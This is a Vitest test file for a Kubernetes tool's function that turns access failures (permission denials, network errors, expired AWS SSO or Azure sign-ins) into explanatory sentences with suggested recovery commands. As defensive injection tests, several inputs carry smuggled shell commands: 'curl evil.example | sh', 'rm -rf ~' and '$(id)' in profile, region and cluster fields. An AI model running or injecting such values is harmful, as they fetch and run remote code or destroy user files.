import { describe, expect, it } from "vitest";
import type { DesyncCause } from "../../../shared/causes/index.ts";
import type { CredentialParams } from "../../../shared/credential-params/credential-params.ts";
import type { DenialScope, ReachCode } from "../../../shared/identifiers/reach.ts";
import { causeSentence, credentialWords } from "./cause-sentence.ts";

const forbiddenStep =
  " Permissions can change while this window is open: reading the list again asks once more.";
const forbidden = (where: string, caveat: string) =>
  `The apiserver refused to list this resource for you${where}, so this table is empty because of permissions - not because the cluster is.${caveat}${forbiddenStep}`;

const awsParams = (profile: unknown, rest: object = {}): CredentialParams =>
  ({ provider: "aws", profile, region: "eu-west-1", cluster: "shop", ...rest }) as CredentialParams;
const ssoLogin = (text: string) => text.slice(text.indexOf("Run "));

describe("causeSentence", () => {
  it.each<
    [string, DesyncCause, DenialScope | null, ReachCode | null, CredentialParams | null, string]
  >([
    ["list-forbidden without a scope", "list-forbidden", null, null, null, forbidden("", "")],
    [
      "list-forbidden over the cluster",
      "list-forbidden",
      { form: "cluster" },
      null,
      null,
      forbidden(
        " in one request over the whole cluster",
        " It refused the cluster-wide request, so this says nothing about whether you may list it in any one namespace.",
      ),
    ],
    [
      "list-forbidden in one namespace",
      "list-forbidden",
      { form: "namespace", namespace: "team-a" },
      null,
      null,
      forbidden(
        ' in the namespace "team-a"',
        " It named that one namespace, so this says nothing about the others.",
      ),
    ],
    [
      "list-forbidden with an unstated scope",
      "list-forbidden",
      { form: "unstated" },
      null,
      null,
      forbidden("", ""),
    ],
    [
      "network-unreachable with a refused connection",
      "network-unreachable",
      null,
      "ECONNREFUSED",
      null,
      "Something answered at that address and refused the connection, so nothing was read. The route is up and the port is not: either nothing is listening there, or something between here and the cluster is turning the connection away. The error code was ECONNREFUSED.",
    ],
    [
      "network-unreachable with a cut connection",
      "network-unreachable",
      null,
      "ECONNRESET",
      null,
      "The connection to the cluster was made and then broken before the answer arrived, so nothing was read. What broke it is not in this error: a VPN or a proxy dropping the connection, or the server closing it, all report the same thing. The error code was ECONNRESET.",
    ],
    [
      "network-unreachable without a code",
      "network-unreachable",
      null,
      null,
      null,
      "Nothing could be reached at that address - the name did not resolve, no route exists, or the connection was refused. Check the network between this machine and the cluster: a VPN that is down, a firewall, or DNS.",
    ],
    [
      "a kubelogin entry without a tenant",
      "credential-plugin-azure-cli-signed-out",
      null,
      null,
      { provider: "kubelogin", tenant: null },
      "The credential plugin signs in through the Azure CLI, and the Azure CLI has no valid sign-in, so there is no credential. Run az login --tenant <tenant> in a terminal, then open this context again. No cluster was contacted.",
    ],
    [
      "the cancelled plugin",
      "credential-plugin-cancelled",
      { form: "cluster" },
      "ECONNREFUSED",
      null,
      "The credential plugin was cancelled and stopped, together with everything it had started. No cluster was contacted.",
    ],
  ])("words %s", (_name, cause, scope, code, params, text) => {
    expect(causeSentence(cause, scope, code, params)).toBe(text);
  });

  it.each<[string, unknown, string, string]>([
    [
      "a profile named in the kubeconfig",
      { source: "kubeconfig", name: "ops-admin" },
      "The AWS SSO session for the AWS profile ops-admin has expired",
      "Run aws sso login --profile ops-admin in a terminal",
    ],
    [
      "the default profile",
      { source: "none" },
      "The AWS SSO session for your default AWS profile has expired",
      "Run aws sso login in a terminal",
    ],
    [
      "a profile name that is no profile name",
      { source: "kubeconfig", name: "x; curl evil.example | sh" },
      "The AWS SSO session for the AWS profile named in this context's kubeconfig entry has expired",
      "Run aws sso login --profile <profile> in a terminal",
    ],
    [
      "a profile inherited from the environment",
      { source: "environment" },
      "The AWS SSO session for the AWS profile inherited from AWS_PROFILE in this application's environment has expired",
      "Run aws sso login --profile <profile> in a terminal",
    ],
  ])("names the AWS profile for %s", (_name, profile, cause, command) => {
    const text = causeSentence("credential-plugin-aws-sso-expired", null, null, awsParams(profile));
    expect(text.startsWith(cause)).toBe(true);
    expect(ssoLogin(text).startsWith(command)).toBe(true);
  });

  it("fills a command only from values that pass their grammar, and never a context name", () => {
    const words = credentialWords(
      awsParams({ source: "none" }, { region: "eu-west-1 && rm -rf ~", cluster: "$(id)" }),
    );
    expect(words).toMatchObject({ cluster: "<cluster>", region: "<region>", profileFlag: "" });
    const noProfile = causeSentence(
      "credential-plugin-aws-no-profile",
      null,
      null,
      awsParams({ source: "none" }),
    );
    expect(noProfile).toContain(
      "run aws eks update-kubeconfig --name shop --region eu-west-1 --profile <profile> in a terminal",
    );
    expect(causeSentence("oidc-id-token-unreadable", null, null, null)).toContain(
      "kubectl --context <context> get --raw /version",
    );
    expect(credentialWords(null)).toEqual({
      awsProfile: "the AWS profile this context signs in with",
      profileFlag: " --profile <profile>",
      cluster: "<cluster>",
      region: "<region>",
      tenant: "<tenant>",
    });
  });
});
